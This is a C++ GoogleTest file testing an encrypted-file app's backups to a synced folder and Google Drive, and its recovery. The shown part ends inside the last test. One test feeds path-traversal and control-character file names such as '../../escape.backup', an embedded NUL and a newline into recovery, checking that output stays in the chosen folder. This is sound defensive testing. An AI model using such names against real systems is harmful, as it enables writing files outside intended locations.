#include "FakeDrive.h"

#include "engine/Crypto.h"
#include "engine/GoogleDriveManager.h"
#include "engine/ItemFolders.h"
#include "engine/OstrevelError.h"
#include "engine/RecoveryBackupFormat.h"
#include "engine/StorageLayout.h"
#include "platform/base/FaultPoints.h"
#include "platform/base/VisiblePath.h"
#include "platform/store/SettingsStore.h"
#include "platform/store/UbiquityContainer.h"
#include "support/EngineFixture.h"
#include "support/FakeFileDialogs.h"
#include "support/FaultLoop.h"
#include "support/LegacyItems.h"
#include "support/TestFiles.h"
#include "support/TestPasswords.h"

#include <gtest/gtest.h>

#include <unistd.h>

using namespace EngineFixture;

namespace {

// A name as a report shows it.
QString shown(const QString& name) {
    return VisiblePath::shown(name);
}

QString failureOf(QCoro::Task<> task) {
    try {
        await(std::move(task));
    } catch (const AppError& error) {
        return error.message();
    }
    return {};
}

// The engine with a master password, a synced folder and the switches as given.
struct Backups {
    explicit Backups(bool iCloud = true, bool drive = false, bool withMaster = true) {
        if (withMaster)
            openSession(kMaster);
        syncedFolder = TestEnvironment::scratch("Synced");
        UbiquityContainer::setFolder(syncedFolder);
        SettingsStore::shared().setValue("enableiCloudBackup", iCloud);
        SettingsStore::shared().setValue("enableGoogleDriveBackup", drive);
        engine();
    }

    QString backupFolder() const { return syncedFolder + "/Documents/CobaltWrenBackups"; }

    // Protects a new file with `content` (a new master-password session first, as the gate would ask).
    ProtectedItem protectFile(const QString& name, const QByteArray& content) {
        if (MasterPasswordManager::shared().hasMasterPassword() && !MasterPasswordManager::shared().isAuthenticated())
            await(MasterPasswordManager::shared().authenticate(master));
        const QString path = TestEnvironment::scratch("items") + "/" + name;
        TestEnvironment::writeFile(path, content);
        return protect(path, kPassword);
    }

    // Replaces the master password (the gate passed with the old one): later backups are sealed under the new one.
    void changeMasterPassword(const QString& newer) {
        await(MasterPasswordManager::shared().authenticate(master));
        await(MasterPasswordManager::shared().setMasterPassword(newer));
        master = newer;
    }

    // Runs a recovery, answering the destination panel with `folder` (empty: cancel); `whilePanelIsOpen` runs after
    // the backups were listed and before any is read.
    template <typename Start>
    RecoveryReport recover(Start start, const QString& folder, QString* failure = nullptr,
                           const std::function<void()>& whilePanelIsOpen = {}) {
        RecoveryReport written;
        const auto task = [&]() -> QCoro::Task<> { written = co_await start(); };
        Running running;
        track(task(), running);
        // Bounds only for a fault: reading and decrypting the backups takes a loaded machine its time.
        EXPECT_TRUE(eventually([&] { return running.done || dialogs->isOpen(); }, 120000)) << "no panel and no end";
        if (dialogs->isOpen()) {
            if (whilePanelIsOpen)
                whilePanelIsOpen();
            if (folder.isEmpty())
                dialogs->cancel();
            else
                dialogs->choose({folder});
        }
        EXPECT_TRUE(eventually([&] { return running.done; }, 120000)) << "the recovery did not end";
        if (failure)
            *failure = messageOf(running.error);
        else
            EXPECT_EQ(messageOf(running.error), "");
        return written;
    }

    QString syncedFolder;
    QString master = kMaster;
    std::shared_ptr<FakeFileDialogs> dialogs = FakeFileDialogs::install();
};

// ---------------------------------------------------------------------------------------------------------------
// Backups

TEST(Backups, WithoutAMasterPasswordNothingIsBackedUpAndProtectSucceeds) {
    Backups backups(true, true, false);
    FakeDrive drive;
    GoogleDriveManager::shared().setAuthenticatedForTesting(true);
    const ProtectedItem item = backups.protectFile("a.txt", "alpha");
    EXPECT_FALSE(QFileInfo::exists(backups.backupFolder() + "/" + item.id + ".backup"));
    EXPECT_EQ(drive.uploads(), 0);
    const QString required = "Master password is required for backup encryption. Please set a master password in "
                             "Security settings first.";
    EXPECT_EQ(failureOf(engine().backupToiCloud(item.id)), required);
    EXPECT_EQ(failureOf(engine().backupToGoogleDrive(item.id)), required);
    EXPECT_EQ(failureOf(engine().backupAllToiCloud()), required);
}

TEST(Backups, WithoutTheSyncedFolderTheAutomaticStepIsSkippedAndTheRunFails) {
    Backups backups;
    EXPECT_EQ(failureOf(engine().backupAllToiCloud()), ""); // nothing to do
    const QString notAvailable = "No synced folder is chosen. Choose one in Settings > Backup.";
    // Unset, missing, or not a folder: not available.
    for (const QString& folder : {QString(), backups.syncedFolder + "/gone", backups.syncedFolder + "/file"}) {
        TestEnvironment::writeFile(backups.syncedFolder + "/file", "x");
        UbiquityContainer::setFolder(folder);
        EXPECT_FALSE(engine().isiCloudAvailable()) << folder.toStdString();
    }
    const ProtectedItem item = backups.protectFile("a.txt", "alpha");
    EXPECT_FALSE(QDir(backups.syncedFolder + "/Documents").exists());
    EXPECT_EQ(failureOf(engine().backupAllToiCloud()), notAvailable);
    UbiquityContainer::setFolder(backups.syncedFolder);
    EXPECT_TRUE(engine().isiCloudAvailable());
    SettingsStore::shared().setValue("enableiCloudBackup", false);
    EXPECT_EQ(failureOf(engine().backupToiCloud(item.id)),
              "Synced folder backup is not enabled. Turn it on in Settings > Security.");
    EXPECT_EQ(failureOf(engine().backupToiCloud("NO-SUCH-ID")),
              "Synced folder backup is not enabled. Turn it on in Settings > Security.");
    SettingsStore::shared().setValue("enableiCloudBackup", true);
    EXPECT_EQ(failureOf(engine().backupToiCloud("NO-SUCH-ID")), "The selected file or folder could not be found.");
}

TEST(Backups, SignedInWithTheDriveSwitchOffUploadsNothing) {
    Backups backups(false, false);
    FakeDrive drive;
    GoogleDriveManager::shared().setAuthenticatedForTesting(true);
    backups.protectFile("a.txt", "alpha");
    EXPECT_EQ(drive.uploads(), 0);
    SettingsStore::shared().setValue("enableGoogleDriveBackup", true);
    const ProtectedItem item = backups.protectFile("b.txt", "bravo");
    ASSERT_EQ(drive.uploads(), 1);
    EXPECT_EQ(drive.files.first().name, item.id + ".backup");
    // Signed out: the switch alone uploads nothing, and the explicit run fails on its first item.
    GoogleDriveManager::shared().setAuthenticatedForTesting(false);
    backups.protectFile("c.txt", "charlie");
    EXPECT_EQ(drive.uploads(), 1);
    EXPECT_EQ(failureOf(engine().backupAllToGoogleDrive()), "Not authenticated with Google Drive");
}

TEST(Backups, RepeatedBackupsKeepOneSyncedFileAndAddDriveFiles) {
    Backups backups(true, true);
    FakeDrive drive;
    GoogleDriveManager::shared().setAuthenticatedForTesting(true);
    const ProtectedItem item = backups.protectFile("a.txt", "alpha");
    EXPECT_EQ(failureOf(engine().backupToiCloud(item.id)), "");
    EXPECT_EQ(failureOf(engine().backupToGoogleDrive(item.id)), "");
    EXPECT_EQ(entriesOf(backups.backupFolder()), QStringList{item.id + ".backup"});
    ASSERT_EQ(drive.files.size(), 2); // the automatic one and this one
    EXPECT_EQ(drive.files[0].name, drive.files[1].name);
    EXPECT_NE(drive.files[0].content, drive.files[1].content);
    for (const auto& file : drive.files) {
        EXPECT_TRUE(file.content.startsWith("RECOV2  "));
        const auto payload = RecoveryBackupFormat::decryptBackupPayload(file.content, kMaster);
        EXPECT_EQ(payload.fileData, "alpha");
        EXPECT_EQ(payload.metadata, item.id + ":a.txt");
    }
    const QByteArray stored = TestEnvironment::readFile(backups.backupFolder() + "/" + item.id + ".backup");
    EXPECT_TRUE(stored.startsWith("RECOVERY"));
    EXPECT_EQ(RecoveryBackupFormat::decryptBackupPayload(stored, kMaster).fileData, "alpha");
    // A failed upload reaches the explicit run.
    drive.failUploads = true;
    EXPECT_EQ(failureOf(engine().backupAllToGoogleDrive()), "Failed to upload file to Google Drive");
    // No staging folder is left beside the container.
    for (const QString& name : entriesOf(QFileInfo(item.containerPath).absolutePath()))
        EXPECT_FALSE(name.startsWith(".cobaltwren-staging-")) << name.toStdString();
}

// Where an item's recovery backups are, as the shred sheet asks before a shred (which leaves them): the synced folder
// is looked at, whether or not its switch is still on; Drive is asked for its list only while signed in.
TEST(Backups, WhichItemsHaveABackupAndWhere) {
    Backups backups(true, true);
    FakeDrive drive;
    GoogleDriveManager::shared().setAuthenticatedForTesting(true);
    const ProtectedItem both = backups.protectFile("both.txt", "b"); // the automatic backups: both places
    SettingsStore::shared().setValue("enableGoogleDriveBackup", false);
    const ProtectedItem synced = backups.protectFile("synced.txt", "s");
    SettingsStore::shared().setValue("enableiCloudBackup", false);
    SettingsStore::shared().setValue("enableGoogleDriveBackup", true);
    const ProtectedItem onDrive = backups.protectFile("drive.txt", "d");
    SettingsStore::shared().setValue("enableGoogleDriveBackup", false);
    const ProtectedItem none = backups.protectFile("none.txt", "n");
    // A Drive file of another name is no backup of the item.
    drive.files.append({"other", none.id + ".backup.old", "x"});
    const QList<ProtectedItem> items = {both, synced, onDrive, none};

    EXPECT_EQ(engine().itemsBackedUpInSyncedFolder(items), QSet<QString>({both.id, synced.id}));
    EXPECT_EQ(await(engine().itemsBackedUpOnGoogleDrive(items)), QSet<QString>({both.id, onDrive.id}));
    const int listed = drive.server.requests().size();

    // Signed out: Drive is not asked.
    GoogleDriveManager::shared().setAuthenticatedForTesting(false);
    EXPECT_EQ(await(engine().itemsBackedUpOnGoogleDrive(items)), QSet<QString>());
    EXPECT_EQ(drive.server.requests().size(), listed);
    // No synced folder chosen any more: none there.
    UbiquityContainer::setFolder(QString());
    EXPECT_EQ(engine().itemsBackedUpInSyncedFolder(items), QSet<QString>());
}

TEST(Backups, AFolderIsBackedUpAsItsArchive) {
    Backups backups;
    const QString folder = TestEnvironment::scratch("items") + "/Photos";
    TestEnvironment::writeFile(folder + "/one.txt", "first");
    TestEnvironment::writeFile(folder + "/sub/two.txt", "second");
    const ProtectedItem item = protect(folder, kPassword);
    const QByteArray backup = TestEnvironment::readFile(backups.backupFolder() + "/" + item.id + ".backup");
    const auto payload = RecoveryBackupFormat::decryptBackupPayload(backup, kMaster);
    EXPECT_EQ(payload.metadata, item.id + ":Photos");
    // A tar archive whose one top-level entry is the folder: its first header names it.
    EXPECT_TRUE(payload.fileData.startsWith("Photos/")) << payload.fileData.left(100).constData();
    EXPECT_EQ(payload.fileData.mid(257, 5), "ustar");
    EXPECT_TRUE(payload.fileData.contains("second"));
}

TEST(Backups, AFailingWriteKeepsThePreviousBackupByteForByte) {
    Backups backups;
    const ProtectedItem item = backups.protectFile("a.txt", QByteArray(3 << 20, 'a'));
    const QString path = backups.backupFolder() + "/" + item.id + ".backup";
    const QByteArray before = TestEnvironment::readFile(path);
    ASSERT_FALSE(before.isEmpty());
    // Every step of a backup fails in turn: the folder holds one complete backup of the item, the last good one
    // byte for byte unless the failure came after the new one had taken its place (the folder's flush).
    int replaced = 0;
    const int steps = failAtEveryStep(
        [&] { await(engine().backupToiCloud(item.id)); },
        [&](int step) {
            const QByteArray now = TestEnvironment::readFile(path);
            replaced += now != before;
            EXPECT_EQ(RecoveryBackupFormat::decryptBackupPayload(now, kMaster).fileData, QByteArray(3 << 20, 'a'))
                << step;
            EXPECT_EQ(entriesOf(backups.backupFolder()), QStringList{item.id + ".backup"}) << step;
        });
    EXPECT_LE(replaced, 1);
    EXPECT_GE(steps, 4);
    EXPECT_EQ(failureOf(engine().backupToiCloud(item.id)), "");
    EXPECT_NE(TestEnvironment::readFile(path), before);
}

// Each kind of item goes to Drive as its content: a container's plaintext and an older item's file are sealed while
// they are sent; an older folder's archive, whose length is known only once made, is staged first.
TEST(Backups, EveryKindOfItemReachesDriveAsItsContent) {
    const ProtectedItem oldFile = LegacyItems::file("old.txt", "legacy file");
    const ProtectedItem oldFolder = LegacyItems::folder("Old Folder", {{"sub/b.txt", "legacy b"}});
    SettingsStore::shared().setValue(OstrevelManager::itemsKey, ItemList::encode({oldFile, oldFolder}));
    ASSERT_TRUE(SettingsStore::shared().sync().isEmpty());

    Backups backups(false, false);
    FakeDrive drive;
    GoogleDriveManager::shared().setAuthenticatedForTesting(true);
    const QString folderPath = TestEnvironment::scratch("items") + "/Photos";
    TestEnvironment::writeFile(folderPath + "/one.txt", "first");
    const ProtectedItem folder = protect(folderPath, kPassword);
    const QByteArray large(5 << 20, 'f'); // several of the container's blocks
    const ProtectedItem file = backups.protectFile("a.bin", large);

    struct Case {
        ProtectedItem item;
        std::function<bool(const QByteArray&)> isContent;
    };
    const Case cases[] = {
        {file, [&](const QByteArray& content) { return content == large; }},
        {folder, [](const QByteArray& content) { return content.startsWith("Photos/") && content.contains("first"); }},
        {oldFile, [](const QByteArray& content) { return content == "legacy file"; }},
        {oldFolder,
         [](const QByteArray& content) { return content.mid(257, 5) == "ustar" && content.contains("legacy b"); }},
    };
    for (const auto& c : cases) {
        ASSERT_EQ(failureOf(engine().backupToGoogleDrive(c.item.id)), "") << c.item.originalName.toStdString();
        ASSERT_FALSE(drive.files.isEmpty());
        EXPECT_EQ(drive.files.last().name, c.item.id + ".backup");
        const auto payload = RecoveryBackupFormat::decryptBackupPayload(drive.files.last().content, kMaster);
        EXPECT_EQ(payload.metadata, c.item.id + ":" + c.item.originalName);
        EXPECT_TRUE(c.isContent(payload.fileData)) << c.item.originalName.toStdString();
    }
    EXPECT_EQ(drive.uploads(), 4);
    for (const QString& name : entriesOf(StorageLayout::secureStorageDirectory()))
        EXPECT_FALSE(name.startsWith(".cobaltwren-staging-")) << name.toStdString();
}

// The container's plaintext streams into the backup before its tag is checked: when the tag then fails, neither
// road keeps what it wrote, and the previous backups stay as they were.
TEST(Backups, AContainerWhoseTagFailsKeepsNoNewBackup) {
    Backups backups(true, true);
    FakeDrive drive;
    GoogleDriveManager::shared().setAuthenticatedForTesting(true);
    const ProtectedItem item = backups.protectFile("a.bin", QByteArray(5 << 20, 'a'));
    const QString path = backups.backupFolder() + "/" + item.id + ".backup";
    const QByteArray before = TestEnvironment::readFile(path);
    ASSERT_FALSE(before.isEmpty());
    ASSERT_EQ(drive.uploads(), 1);

    QByteArray container = TestEnvironment::readFile(item.containerPath);
    container[container.size() - 1] = char(container[container.size() - 1] ^ 0x01);
    TestEnvironment::writeFile(item.containerPath, container);
    const QStringList besideContainer = entriesOf(QFileInfo(item.containerPath).absolutePath());

    const QString failure = CryptoError::authenticationFailure().message();
    EXPECT_EQ(failureOf(engine().backupToiCloud(item.id)), failure);
    EXPECT_EQ(failureOf(engine().backupToGoogleDrive(item.id)), failure);
    EXPECT_TRUE(TestEnvironment::readFile(path) == before);
    EXPECT_EQ(entriesOf(backups.backupFolder()), QStringList{item.id + ".backup"});
    EXPECT_EQ(drive.uploads(), 1);
    EXPECT_EQ(entriesOf(QFileInfo(item.containerPath).absolutePath()), besideContainer);
}

// ---------------------------------------------------------------------------------------------------------------
// Recovery

TEST(Recovery, ProtectWithBothOnThenRecoveryGivesTheOriginalBytes) {
    Backups backups(true, true);
    FakeDrive drive;
    GoogleDriveManager::shared().setAuthenticatedForTesting(true);
    QByteArray content(2 * (1 << 20) + 17, Qt::Uninitialized);
    for (qsizetype i = 0; i < content.size(); ++i)
        content[i] = char(i * 13);
    const ProtectedItem item = backups.protectFile("report.pdf", content);
    ASSERT_EQ(drive.uploads(), 1);

    const QString fromCloud = TestEnvironment::scratch("from-cloud");
    const RecoveryReport cloud = backups.recover([&] { return engine().recoverFromiCloud(kMaster); }, fromCloud);
    EXPECT_EQ(cloud.recovered, QStringList{fromCloud + "/report.pdf"});
    EXPECT_EQ(TestEnvironment::readFile(fromCloud + "/report.pdf"), content);
    EXPECT_EQ(backups.dialogs->requests.first().title, "Choose Recovery Location");
    EXPECT_EQ(backups.dialogs->requests.first().message, "Select a folder where your recovered files will be saved");
    EXPECT_EQ(backups.dialogs->requests.first().prompt, "Recover Files");
    EXPECT_FALSE(backups.dialogs->requests.first().allowFiles);

    // The same folder again: the recovered file stays, the new one takes "report 2.pdf".
    const RecoveryReport again = backups.recover([&] { return engine().recoverFromGoogleDrive(kMaster); }, fromCloud);
    EXPECT_EQ(again.recovered, QStringList{fromCloud + "/report 2.pdf"});
    EXPECT_EQ(TestEnvironment::readFile(fromCloud + "/report 2.pdf"), content);
    EXPECT_EQ(TestEnvironment::readFile(fromCloud + "/report.pdf"), content);
    EXPECT_EQ(entriesOf(fromCloud), (QStringList{"report 2.pdf", "report.pdf"}));
}

// No backup that opens is a failure, not a recovery: the backups are copied unchanged and the failure names them.
TEST(Recovery, NoBackupThatOpensIsAFailure) {
    Backups backups(true, true);
    FakeDrive drive;
    GoogleDriveManager::shared().setAuthenticatedForTesting(true);
    const ProtectedItem a = backups.protectFile("a.txt", "alpha");
    const ProtectedItem b = backups.protectFile("b.txt", "bravo");
    const QString copiedHeading =
        "No items were recovered. 2 backups could not be decrypted with this master password; they were copied "
        "unchanged:\n";

    // The synced road refuses a password other than the stored one before the panel.
    const QString refused = TestEnvironment::scratch("refused");
    QString failure;
    backups.recover([&] { return engine().recoverFromiCloud("wrong"); }, refused, &failure);
    EXPECT_EQ(failure, "Invalid master password");
    EXPECT_TRUE(backups.dialogs->requests.isEmpty());
    EXPECT_TRUE(entriesOf(refused).isEmpty());

    // Drive takes any password: every backup is copied as it was downloaded, under its Drive name.
    const QString fromDrive = TestEnvironment::scratch("from-drive");
    backups.recover([&] { return engine().recoverFromGoogleDrive("wrong"); }, fromDrive, &failure);
    EXPECT_EQ(failure, copiedHeading + shown(a.id + ".backup") + "\n" + shown(b.id + ".backup"));
    EXPECT_EQ(TestEnvironment::readFile(fromDrive + "/" + a.id + ".backup"), drive.files[0].content);
    EXPECT_EQ(TestEnvironment::readFile(fromDrive + "/" + b.id + ".backup"), drive.files[1].content);
    EXPECT_EQ(entriesOf(fromDrive).size(), 2);

    // After a master-password reset, every synced backup was sealed under the old one.
    backups.changeMasterPassword("Newer-pass-2");
    const QString fromCloud = TestEnvironment::scratch("from-cloud");
    backups.recover([&] { return engine().recoverFromiCloud("Newer-pass-2"); }, fromCloud, &failure);
    EXPECT_TRUE(failure.startsWith(copiedHeading)) << failure.toStdString();
    EXPECT_EQ(QStringList(failure.mid(copiedHeading.size()).split('\n')).size(), 2);
    EXPECT_TRUE(failure.contains("\n" + shown("a.txt.backup")) && failure.contains("\n" + shown("b.txt.backup")))
        << failure.toStdString();
    EXPECT_EQ(entriesOf(fromCloud), (QStringList{"a.txt.backup", "b.txt.backup"}));
    EXPECT_EQ(TestEnvironment::readFile(fromCloud + "/a.txt.backup"),
              TestEnvironment::readFile(backups.backupFolder() + "/" + a.id + ".backup"));
}

// A backup sealed under an earlier master password is copied unchanged and reported apart from the recovered files,
// on both roads; the others are recovered.
TEST(Recovery, OneUndecryptableBackupAmongThreeIsReportedAsSuch) {
    Backups backups(true, true);
    FakeDrive drive;
    GoogleDriveManager::shared().setAuthenticatedForTesting(true);
    const ProtectedItem old = backups.protectFile("old.txt", "old content");
    const QByteArray oldSynced = TestEnvironment::readFile(backups.backupFolder() + "/" + old.id + ".backup");
    backups.changeMasterPassword("Newer-pass-2");
    backups.protectFile("new.txt", "new content");
    backups.protectFile("other.txt", "other content");
    ASSERT_EQ(drive.files.size(), 3);

    const QString fromCloud = TestEnvironment::scratch("from-cloud");
    const RecoveryReport cloud = backups.recover([&] { return engine().recoverFromiCloud("Newer-pass-2"); }, fromCloud);
    QStringList recovered = cloud.recovered;
    recovered.sort(); // listed by the backups' names, the items' random ids
    EXPECT_EQ(recovered, (QStringList{fromCloud + "/new.txt", fromCloud + "/other.txt"}));
    EXPECT_EQ(cloud.copiedUnchanged, QStringList{fromCloud + "/old.txt.backup"}); // under its name in clear
    EXPECT_TRUE(cloud.failures.isEmpty()) << cloud.failures.join('\n').toStdString();
    EXPECT_EQ(TestEnvironment::readFile(fromCloud + "/old.txt.backup"), oldSynced);
    EXPECT_EQ(TestEnvironment::readFile(fromCloud + "/new.txt"), "new content");
    EXPECT_EQ(TestEnvironment::readFile(fromCloud + "/other.txt"), "other content");
    EXPECT_EQ(entriesOf(fromCloud), (QStringList{"new.txt", "old.txt.backup", "other.txt"}));

    const QString fromDrive = TestEnvironment::scratch("from-drive");
    const RecoveryReport report =
        backups.recover([&] { return engine().recoverFromGoogleDrive("Newer-pass-2"); }, fromDrive);
    EXPECT_EQ(report.recovered, (QStringList{fromDrive + "/new.txt", fromDrive + "/other.txt"}));
    EXPECT_EQ(report.copiedUnchanged, QStringList{fromDrive + "/" + old.id + ".backup"});
    EXPECT_TRUE(report.failures.isEmpty());
    EXPECT_EQ(TestEnvironment::readFile(fromDrive + "/" + old.id + ".backup"), drive.files[0].content);
    EXPECT_EQ(TestEnvironment::readFile(fromDrive + "/other.txt"), "other content");
    EXPECT_EQ(report.summary(), "Recovered 2 items. 1 backups could not be decrypted with this master password; they "
                                "were copied unchanged:\n\u2068" +
                                    old.id + ".backup\u2069");
}

QString repeated(const QString& part, int times) {
    QString text;
    for (int i = 0; i < times; ++i)
        text += part;
    return text;
}

// Names over one file name's 255 bytes, with the names they come back under the first and the second time into the
// same folder: cut between characters (never inside one, nor between a letter and its accent), extension kept.
struct LongName {
    QString recorded;
    QString first;
    QString second;
};
const QString kAcute = QString::fromUtf8("\u00e9");     // 2 bytes
const QString kCombined = QString::fromUtf8("e\u0301"); // 3 bytes, one character as the user sees it
const LongName kLongNames[] = {
    {"ab" + repeated(kAcute, 147) + ".txt", "ab" + repeated(kAcute, 124) + ".txt",
     "ab" + repeated(kAcute, 123) + " 2.txt"}, // 300 bytes
    {"x" + repeated(kCombined, 99) + ".md", "x" + repeated(kCombined, 83) + ".md",
     "x" + repeated(kCombined, 83) + " 2.md"},                        // 301 bytes
    {QString(300, 'n'), QString(255, 'n'), QString(253, 'n') + " 2"}, // no extension
};

// A recorded name over 255 bytes is cut instead of ending the run: among three backups, in the synced folder (in
// clear) and on Drive (sealed), the long one comes back under its cut name and the other two as they were.
TEST(Recovery, AnOverlongRecordedNameIsCutAndTheOthersAreRecovered) {
    Backups backups(true, true);
    FakeDrive drive;
    GoogleDriveManager::shared().setAuthenticatedForTesting(true);
    backups.protectFile("a.txt", "alpha");
    backups.protectFile("b.txt", "bravo");
    const QList<FakeDrive::File> ownUploads = drive.files;
    int run = 0;
    for (const LongName& name : kLongNames) {
        ProtectedItem item;
        item.id = "LONG-ITEM";
        item.originalName = name.recorded;
        const QString synced = backups.backupFolder() + "/" + item.id + ".backup";
        TestEnvironment::writeFile(synced, RecoveryBackupFormat::createRecoveryBackupV1Data("long one", kMaster, item));
        drive.files = ownUploads;
        drive.files.insert(
            1, {"long-file", "long.backup", RecoveryBackupFormat::createRecoveryBackupData("long one", kMaster, item)});
        for (const bool fromDrive : {false, true}) {
            const QString folder = TestEnvironment::scratch(QStringLiteral("out-%1").arg(run++));
            for (const QString& expected : {name.first, name.second}) {
                const RecoveryReport report = backups.recover(
                    [&] {
                        return fromDrive ? engine().recoverFromGoogleDrive(kMaster)
                                         : engine().recoverFromiCloud(kMaster);
                    },
                    folder);
                EXPECT_LE(QFile::encodeName(expected).size(), 255);
                EXPECT_EQ(report.recovered.size(), 3) << report.summary().toStdString();
                EXPECT_TRUE(report.recovered.contains(folder + "/" + expected)) << report.summary().toStdString();
                if (fromDrive)
                    EXPECT_EQ(report.recovered.value(1), folder + "/" + expected); // in the order listed
                EXPECT_TRUE(report.copiedUnchanged.isEmpty() && report.failures.isEmpty());
                EXPECT_EQ(TestEnvironment::readFile(folder + "/" + expected), "long one");
            }
            QStringList all{"a.txt", "a 2.txt", "b.txt", "b 2.txt", name.first, name.second};
            all.sort();
            EXPECT_EQ(entriesOf(folder), all);
            EXPECT_EQ(TestEnvironment::readFile(folder + "/a 2.txt"), "alpha");
        }
        QFile::remove(synced);
    }

    // A Drive file name over 255 bytes names what its backup does not: a backup that cannot be opened (under
    // another master password), and one whose sealed metadata carries no name.
    QByteArray nameless;
    RecoveryBackupFormat::writeV2To([&](const char* data, qint64 size) { nameless.append(data, size); }, kMaster,
                                    "NO-NAME", [](const RecoveryBackupFormat::Sink& sink) { sink("nameless", 8); });
    drive.files = ownUploads;
    drive.files.append({"sealed", kLongNames[0].recorded + ".backup", nameless});
    ProtectedItem other;
    other.id = "OTHER-ID";
    other.originalName = "other.txt";
    const QByteArray sealedElsewhere = RecoveryBackupFormat::createRecoveryBackupData("x", "Other-master", other);
    drive.files.append({"foreign", kLongNames[1].recorded + ".backup", sealedElsewhere});
    const QString folder = TestEnvironment::scratch("drive-names");
    const RecoveryReport report = backups.recover([&] { return engine().recoverFromGoogleDrive(kMaster); }, folder);
    EXPECT_EQ(report.recovered,
              (QStringList{folder + "/a.txt", folder + "/b.txt", folder + "/" + kLongNames[0].first}));
    // Copied as "<name>.backup": the name gives way to the extension.
    const QString copiedName = "x" + repeated(kCombined, 82) + ".backup";
    EXPECT_EQ(report.copiedUnchanged, QStringList{folder + "/" + copiedName});
    EXPECT_EQ(TestEnvironment::readFile(folder + "/" + kLongNames[0].first), "nameless");
    EXPECT_EQ(TestEnvironment::readFile(folder + "/" + copiedName), sealedElsewhere);
}

// A name the folder refuses at the last step gives way to the item's id; nothing else is left behind.
TEST(Recovery, ANameThatCannotBeWrittenFallsBackToTheItemId) {
    Backups backups(false, false);
    FakeDrive drive;
    GoogleDriveManager::shared().setAuthenticatedForTesting(true);
    ProtectedItem item;
    item.id = "ITEM-ID";
    item.originalName = "report.pdf";
    drive.files.append(
        {"file-1", "x.backup", RecoveryBackupFormat::createRecoveryBackupData("content", kMaster, item)});
    // A dry run counts the renames of one recovery: the last one commits the file under its name.
    FaultPoints::arm("durable.rename", 0);
    backups.recover([&] { return engine().recoverFromGoogleDrive(kMaster); }, TestEnvironment::scratch("dry"));
    const int renames = FaultPoints::hits("durable.rename");
    FaultPoints::disarmAll();
    ASSERT_GE(renames, 1);

    FaultPoints::arm("durable.rename", renames);
    const QString folder = TestEnvironment::scratch("out");
    const RecoveryReport report = backups.recover([&] { return engine().recoverFromGoogleDrive(kMaster); }, folder);
    EXPECT_TRUE(FaultPoints::fired());
    FaultPoints::disarmAll();
    EXPECT_EQ(report.recovered, QStringList{folder + "/ITEM-ID"});
    EXPECT_EQ(TestEnvironment::readFile(folder + "/ITEM-ID"), "content");
    EXPECT_EQ(entriesOf(folder), QStringList{"ITEM-ID"});
}

// A download that fails is that backup's failure: the run goes on with the others.
TEST(Recovery, AFailedDownloadEndsOnlyItsOwnBackup) {
    Backups backups(false, true);
    FakeDrive drive;
    GoogleDriveManager::shared().setAuthenticatedForTesting(true);
    const ProtectedItem a = backups.protectFile("a.txt", "alpha");
    const ProtectedItem b = backups.protectFile("b.txt", "bravo");
    const ProtectedItem c = backups.protectFile("c.txt", "charlie");
    ASSERT_EQ(drive.files.size(), 3);
    const QString failed = ": Failed to download file from Google Drive";

    drive.failDownloads = {drive.files[1].id};
    const QString folder = TestEnvironment::scratch("out");
    const RecoveryReport report = backups.recover([&] { return engine().recoverFromGoogleDrive(kMaster); }, folder);
    EXPECT_EQ(report.recovered, (QStringList{folder + "/a.txt", folder + "/c.txt"}));
    EXPECT_EQ(report.failures, QStringList{shown(b.id) + failed});
    EXPECT_EQ(entriesOf(folder), (QStringList{"a.txt", "c.txt"}));
    EXPECT_EQ(TestEnvironment::readFile(folder + "/c.txt"), "charlie");

    // Every download refused: the run fails and names each backup.
    drive.failDownloads = {drive.files[0].id, drive.files[1].id, drive.files[2].id};
    const QString none = TestEnvironment::scratch("none");
    QString failure;
    backups.recover([&] { return engine().recoverFromGoogleDrive(kMaster); }, none, &failure);
    EXPECT_EQ(failure, "No items were recovered. 3 backups could not be recovered:\n" + shown(a.id) + failed + "\n" +
                           shown(b.id) + failed + "\n" + shown(c.id) + failed);
    EXPECT_TRUE(entriesOf(none).isEmpty());
}

TEST(Recovery, HostileNamesLandInTheChosenFolder) {
    Backups backups(false, false);
    FakeDrive drive;
    GoogleDriveManager::shared().setAuthenticatedForTesting(true);
    ProtectedItem item;
    item.id = "ITEM-ID";
    ProtectedItem other;
    other.id = "OTHER-ID";
    const QByteArray sealedElsewhere = RecoveryBackupFormat::createRecoveryBackupData("x", "Other-master", other);
    const QStringList names = {"",           ".",       "..",
                               "a/b",        "../x",    QString("nul") + QChar(0) + "name",
                               "line\nfeed", ".backup", "../../escape.backup"};
    // Each name inside a backup's metadata, and twice as the Drive name of a backup that cannot be opened (as it is
    // and followed by ".backup"): no such name is one this app gives its uploads, so those are not written at all.
    // The listing's query leaves out the names without ".backup"; the others are reported.
    int hostileDriveNames = 0;
    for (const QString& name : names) {
        for (const QString& driveName : {name, name + ".backup"}) {
            drive.files.append({QStringLiteral("d%1").arg(drive.files.size()), driveName, sealedElsewhere});
            hostileDriveNames += driveName.contains(".backup");
        }
        item.originalName = name;
        drive.files.append({QStringLiteral("m%1").arg(drive.files.size()), "x.backup",
                            RecoveryBackupFormat::createRecoveryBackupData("secret", kMaster, item)});
    }
    const QString root = TestEnvironment::scratch("hostile");
    const QString folder = root + "/chosen";
    QDir().mkpath(folder);
    const RecoveryReport report = backups.recover([&] { return engine().recoverFromGoogleDrive(kMaster); }, folder);
    EXPECT_EQ(report.recovered.size(), names.size());
    EXPECT_TRUE(report.copiedUnchanged.isEmpty());
    ASSERT_EQ(report.failures.size(), hostileDriveNames);
    for (const QString& failure : report.failures) {
        EXPECT_TRUE(failure.endsWith(": not a backup")) << failure.toStdString();
        EXPECT_FALSE(failure.contains(QChar(0)) || failure.contains('\n')) << failure.toStdString();
    }
    for (const QString& path : report.recovered) {
        EXPECT_EQ(QFileInfo(path).absolutePath(), folder) << path.toStdString();
        const QString name = QFileInfo(path).fileName();
        EXPECT_FALSE(name.contains(QChar(0)) || name.contains('\n') || name == "." || name == "..");
    }
    EXPECT_EQ(entriesOf(root), QStringList{"chosen"});
    EXPECT_EQ(entriesOf(folder).size(), names.size());
    EXPECT_TRUE(QFileInfo::exists(folder + "/b"));
    EXPECT_TRUE(QFileInfo::exists(folder + "/x"));
    EXPECT_TRUE(QFileInfo::exists(folder + "/ITEM-ID")); // "" inside metadata took the item id
    EXPECT_TRUE(QFileInfo::exists(folder + "/nulname"));
    EXPECT_TRUE(QFileInfo::exists(folder + "/linefeed"));
}

TEST(Recovery, ACancelledPanelAndNoBackupsAreReported) {
    Backups backups(true, true);
    FakeDrive drive;
